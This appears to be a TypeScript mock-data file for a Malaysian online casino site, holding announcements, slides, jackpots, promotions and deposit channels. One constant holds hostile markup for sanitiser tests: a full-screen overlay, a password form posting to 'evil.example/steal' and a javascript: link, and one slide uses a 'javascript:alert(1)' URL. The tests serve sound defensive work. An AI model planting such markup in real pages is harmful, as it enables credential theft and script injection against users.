// The site's own content: information, notices, slides, service channels, promotions and payment channels.
import type { Titles } from "./catalogue.ts";

export const SITE_INFO = {
  title: "Yelv",
  default_lang: "en",
  domain: "localhost",
  file_path: "/storage",
  currency: "MYR",
};

/** The version the site announces in "/index/version.json". */
export const SITE_VERSION = "1.0.0";

/**
 * Content that tries what server text must never do in the client (the test switch "/__test/content"
 * serves it): a layer over the whole app, a form that sends a typed value away, a script link and a
 * link to another origin. Where the client shows text it must show these characters; where it shows
 * markup, the sanitiser must leave only harmless text and an outside link.
 */
export const HOSTILE_MARKUP =
  '<div data-hostile="layer" style="position:fixed;inset:0;z-index:2147483647;background:#c00">Covered</div>' +
  '<form data-hostile="form" action="https://evil.example/steal"><input data-hostile="input" name="pwd">' +
  "<button>Send</button></form>" +
  '<a data-hostile="script-link" href="javascript:document.title=\'taken\'">Script link</a> ' +
  '<a data-hostile="other-origin" href="https://other.example/offer">Other origin</a>';

export interface AnnouncementRow {
  title: string;
  content: string;
  daysAgo: number;
  url: string;
  image: string;
}

export const ANNOUNCEMENTS: AnnouncementRow[] = [
  {
    title: "Welcome to Yelv",
    content: "Over a thousand games from forty-eight makers, one wallet.\nLog in and play.",
    daysAgo: 1,
    url: "",
    image: "/storage/announcement/1.png",
  },
  {
    title: "Deposit bonus week",
    content: "Deposit at least MYR 50 and receive a 10% bonus.\nThe offer runs until Sunday.",
    daysAgo: 3,
    url: "https://example.com/promotions",
    image: "/storage/announcement/2.png",
  },
  {
    title: "Scheduled maintenance",
    content: "BigPot games are under maintenance.\nOther makers are not affected.",
    daysAgo: 6,
    url: "",
    image: "",
  },
  {
    title: "Responsible gaming",
    content: "Set yourself limits and play for fun.\nContact us if you need help.",
    daysAgo: 12,
    url: "",
    image: "",
  },
];

export const MARQUEE = [
  { title: "Welcome", content: "Welcome to Yelv! Enjoy over a thousand games from the best makers. " },
  { title: "Bonus", content: "Deposit bonus week: 10% extra on every deposit of MYR 50 or more. " },
  { title: "Jackpot", content: "The JILI grand jackpot keeps growing: spin now for your chance! " },
];

export const POPUPS = [
  {
    title: "Deposit bonus week",
    content: "10% extra on every deposit this week.",
    image_path: "/storage/popup/1.png",
    url: "https://example.com/promotions",
  },
  {
    title: "New JILI slots",
    content: "Fifty new slots are live in the slot hall.",
    image_path: "",
    url: "",
  },
];

export interface SlideRow {
  image: string;
  url: string;
  url_type: number;
  target: number;
  halls: number[];
  sort: number;
  /** A game (maker code and game code) or a maker (code only) the slide opens; none for a plain link. */
  game?: { gm: string; code?: string };
}

/** One slide of every way a slide opens (the system browser, the in-app browser, a game, a maker lobby),
 *  a game of a maker played in its own app, and a link that is not a web link. */
export const SLIDES: SlideRow[] = [
  {
    image: "/storage/slideshow/1.png",
    url: "https://example.com/promotions",
    url_type: 1,
    target: 1,
    halls: [0, 1, 2, 10],
    sort: 1,
  },
  {
    image: "/storage/slideshow/2.png",
    url: "https://example.com/vip",
    url_type: 2,
    target: 0,
    halls: [0, 1, 4],
    sort: 2,
  },
  {
    image: "/storage/slideshow/3.png",
    url: "",
    url_type: 0,
    target: 0,
    halls: [0, 1, 9],
    sort: 3,
    game: { gm: "jili", code: "first" },
  },
  {
    image: "/storage/slideshow/4.png",
    url: "",
    url_type: 0,
    target: 2,
    halls: [0, 2, 3],
    sort: 4,
    game: { gm: "evolution" },
  },
  {
    image: "/storage/slideshow/5.png",
    url: "",
    url_type: 0,
    target: 0,
    halls: [0, 1],
    sort: 5,
    game: { gm: "pg", code: "first" },
  },
  {
    // A game played outside the app: the slide hands it on through the forward hint.
    image: "/storage/slideshow/6.png",
    url: "",
    url_type: 0,
    target: 0,
    halls: [0, 1],
    sort: 6,
    game: { gm: "mega888", code: "first" },
  },
  {
    // A link the client must refuse to open: only web links leave the app.
    image: "/storage/slideshow/7.png",
    url: "javascript:alert(1)",
    url_type: 1,
    target: 1,
    halls: [0, 1],
    sort: 7,
  },
];

// A promotion badge low on the left and the chat bubble low on the right, where they cover the least of
// the slides and the search field; a trophy at the top right.
export const FLOATS = [
  {
    position: 3,
    sort: 1,
    hall_id: 0,
    url: "https://example.com/promotions",
    target: 1,
    file_path: "storage/float/1.png",
  },
  {
    position: 6,
    sort: 1,
    hall_id: 1,
    url: "https://example.com/vip",
    target: 1,
    file_path: "storage/float/2.png",
  },
  { position: 4, sort: 2, hall_id: 0, url: "", target: 0, file_path: "storage/float/3.png" },
];

export interface ServiceRow {
  type: string;
  title: string;
  link: string;
  qrcode: string;
  icon: string;
}

const SERVICE_SITE: ServiceRow[] = [
  {
    type: "whatsapp",
    title: "WhatsApp",
    link: "https://wa.me/60123456789",
    qrcode: "/storage/service/whatsapp_qr.png",
    icon: "/storage/service/whatsapp.png",
  },
  {
    type: "telegram",
    title: "Telegram",
    link: "https://t.me/yelv_support",
    qrcode: "/storage/service/telegram_qr.png",
    icon: "/storage/service/telegram.png",
  },
  {
    type: "livechat",
    title: "Live Chat",
    link: "https://example.com/livechat",
    qrcode: "",
    icon: "/storage/service/livechat.png",
  },
];

export function serviceList(which: "site" | "index" | "me"): ServiceRow[] {
  if (which === "me")
    return [
      ...SERVICE_SITE,
      {
        type: "vip",
        title: "VIP Manager",
        link: "https://t.me/yelv_vip",
        qrcode: "/storage/service/vip_qr.png",
        icon: "/storage/service/vip.png",
      },
    ];
  if (which === "index") return SERVICE_SITE.slice(0, 2);
  return SERVICE_SITE;
}

export const DOWNLOAD_LINKS = {
  ios_app_download_tips: "Open the link in Safari, then add the page to your home screen.",
  ios_app_service_url: "https://example.com/ios-help",
  ios_app_url: "/app/ios",
  android_app_url: "/app/yelv.apk",
};

export interface JackpotRow {
  gm: string;
  title: string;
  /** Cents at the seed time, and the growth in cents per second. */
  base: number;
  rate: number;
  /** The platform id the standard login page's jackpot view asks this maker's pool under. */
  loginId?: number;
}

export const JACKPOTS: JackpotRow[] = [
  { gm: "jili", title: "JILI Grand", base: 123_456_789, rate: 37, loginId: 1 },
  { gm: "fc", title: "FA CHAI Grand", base: 34_567_890, rate: 13, loginId: 2 },
  { gm: "jdb", title: "JDB Grand", base: 21_987_654, rate: 9, loginId: 3 },
  { gm: "pg", title: "PG Mega", base: 45_678_912, rate: 19 },
  { gm: "pp", title: "Pragmatic Major", base: 8_765_432, rate: 11 },
  { gm: "joker", title: "Joker Minor", base: 2_345_678, rate: 5 },
  { gm: "spadegaming", title: "Spade Mini", base: 987_654, rate: 3 },
];

export const LEADERBOARD_MAKERS = ["jili", "pg", "pp", "evolution", "joker"];

export interface ActivityRow {
  id: number;
  title: string;
  type: number;
  days: [number, number];
  bonus: string;
  image: string;
  remark: string;
  makers: string[];
  /** Members may join; the rest are shown only. */
  open: boolean;
}

export const ACTIVITIES: ActivityRow[] = [
  {
    id: 1,
    title: "Welcome bonus 100%",
    type: 1,
    days: [-30, 60],
    bonus: "100",
    image: "/storage/activity/1.png",
    remark:
      "<h3>Welcome bonus</h3><p>Double your first deposit, up to MYR 300.</p><ul><li>Turnover x10</li><li>Slots only</li></ul>",
    makers: ["jili", "pg"],
    open: true,
  },
  {
    id: 2,
    title: "Daily rebate 1%",
    type: 2,
    days: [-90, 90],
    bonus: "1",
    image: "/storage/activity/2.png",
    remark: "<p>Receive 1% of your valid bets back every day.</p>",
    makers: [],
    open: true,
  },
  {
    id: 3,
    title: "Live casino cashback",
    type: 3,
    days: [-10, 20],
    bonus: "5",
    image: "/storage/activity/3.png",
    remark: "<p>5% cashback on net losses at the live tables.</p>",
    makers: ["evolution", "ae", "wm"],
    open: true,
  },
  {
    id: 4,
    title: "Birthday gift",
    type: 4,
    days: [-365, 365],
    bonus: "88",
    image: "/storage/activity/4.png",
    remark: "<p>A gift of MYR 88 in your birthday month.</p>",
    makers: [],
    open: false,
  },
];

export const ACTIVITY_STATUS: Record<number, Titles> = {
  0: { en: "Pending", cn: "审核中", ms: "Menunggu" },
  1: { en: "Approved", cn: "已通过", ms: "Diluluskan" },
  2: { en: "Rejected", cn: "已拒绝", ms: "Ditolak" },
};

export const BET_STATUS: Record<number, { en: string; cn: string }> = {
  0: { en: "Unsettled", cn: "未结算" },
  1: { en: "Settled", cn: "已结算" },
  2: { en: "Tie", cn: "和局" },
  4: { en: "Win", cn: "赢" },
};

export const POINT_STATUS: Record<number, { en: string; cn: string }> = {
  0: { en: "Pending", cn: "审核中" },
  1: { en: "Success", cn: "成功" },
  2: { en: "Rejected", cn: "已拒绝" },
  3: { en: "Cancelled", cn: "已取消" },
};

export interface ChannelRow {
  id: number;
  title: string;
  bank_id: number | number[];
  bank_code: string;
  bank_account: string;
  bank_number: string;
  min_amount: number;
  max_amount: number;
  bank_lang?: Record<string, Titles>;
  method_lang?: Record<string, Titles>;
}

export interface DepositKind {
  id: number;
  title: Titles;
  /** "" stands for a kind without channels, as the site sends it. */
  channels: ChannelRow[] | "";
  jump_flag: boolean;
  bonus_flag: boolean;
  first_flag: boolean;
}

/** Kind 1 is the bank transfer, 6 the reload-card serial; the rest are payment platforms. */
export const DEPOSIT_KINDS: DepositKind[] = [
  {
    id: 1,
    title: { en: "Bank Transfer", cn: "银行转账", ms: "Pindahan Bank" },
    channels: [
      {
        id: 11,
        title: "Maybank",
        bank_id: 1,
        bank_code: "MBB",
        bank_account: "Yelv Sdn Bhd",
        bank_number: "514011223318",
        min_amount: 30,
        max_amount: 30_000,
      },
      {
        id: 12,
        title: "CIMB Bank",
        bank_id: 2,
        bank_code: "CIMB",
        bank_account: "Yelv Sdn Bhd",
        bank_number: "514022233328",
        min_amount: 50,
        max_amount: 50_000,
      },
      {
        id: 13,
        title: "Public Bank",
        bank_id: 3,
        bank_code: "PBB",
        bank_account: "Yelv Trading",
        bank_number: "514033233338",
        min_amount: 30,
        max_amount: 20_000,
      },
    ],
    jump_flag: false,
    bonus_flag: true,
    first_flag: false,
  },
  {
    id: 2,
    title: { en: "Online Banking", cn: "网银支付", ms: "Perbankan Dalam Talian" },
    channels: [
      {
        id: 21,
        title: "FastPay",
        bank_id: [1, 2, 3],
        bank_code: "",
        bank_account: "",
        bank_number: "",
        min_amount: 10,
        max_amount: 10_000,
        method_lang: {
          fpx: { en: "FPX", cn: "FPX 网银", ms: "FPX" },
          duitnow: { en: "DuitNow", cn: "DuitNow 转账", ms: "DuitNow" },
        },
      },
    ],
    jump_flag: true,
    bonus_flag: true,
    first_flag: false,
  },
  {
    id: 3,
    title: { en: "E-Wallet", cn: "电子钱包", ms: "E-Dompet" },
    channels: [
      {
        id: 22,
        title: "EasyPay",
        bank_id: [4, 5],
        bank_code: "",
        bank_account: "",
        bank_number: "",
        min_amount: 10,
        max_amount: 5_000,
        bank_lang: {
          tng: { en: "Touch 'n Go", cn: "Touch 'n Go 钱包", ms: "Touch 'n Go" },
          boost: { en: "Boost", cn: "Boost 钱包", ms: "Boost" },
          grab: { en: "GrabPay", cn: "GrabPay 钱包", ms: "GrabPay" },
        },
      },
    ],
    jump_flag: true,
    bonus_flag: false,
    first_flag: false,
  },
  {
    id: 4,
    title: { en: "Crypto (soon)", cn: "加密货币（即将推出）", ms: "Kripto (akan datang)" },
    channels: "",
    jump_flag: false,
    bonus_flag: false,
    first_flag: false,
  },
  {
    id: 6,
    title: { en: "Reload Card", cn: "充值卡", ms: "Kad Tambah Nilai" },
    channels: [
      {
        id: 23,
        title: "Reload PIN",
        bank_id: 0,
        bank_code: "",
        bank_account: "",
        bank_number: "",
        min_amount: 10,
        max_amount: 1_000,
        method_lang: { pin: { en: "16-digit PIN", cn: "16 位卡密", ms: "PIN 16 digit" } },
      },
    ],
    jump_flag: false,
    bonus_flag: false,
    first_flag: false,
  },
];

export function depositChannel(
  kindId: number,
  payId: number,
): { kind: DepositKind; channel: ChannelRow } | undefined {
  const kind = DEPOSIT_KINDS.find((k) => k.id === kindId);
  if (!kind || kind.channels === "") return undefined;
  const channel = kind.channels.find((c) => c.id === payId);
  return channel ? { kind, channel } : undefined;
}

export const AVATAR_RE = /^[MW]-(0[1-9]|[1-4][0-9]|5[0-5])$/;

export const HOT_TABS = [
  { id: 1, icon_id: 1, icon: "hot", display: 1, title: { zh_CN: "热门游戏", en_US: "Hot Games" } },
  { id: 2, icon_id: 2, icon: "new", display: 2, title: { zh_CN: "最新游戏", en_US: "New Games" } },
  { id: 3, icon_id: 3, icon: "jackpot", display: 3, title: { zh_CN: "奖池游戏", en_US: "Jackpot Games" } },
];
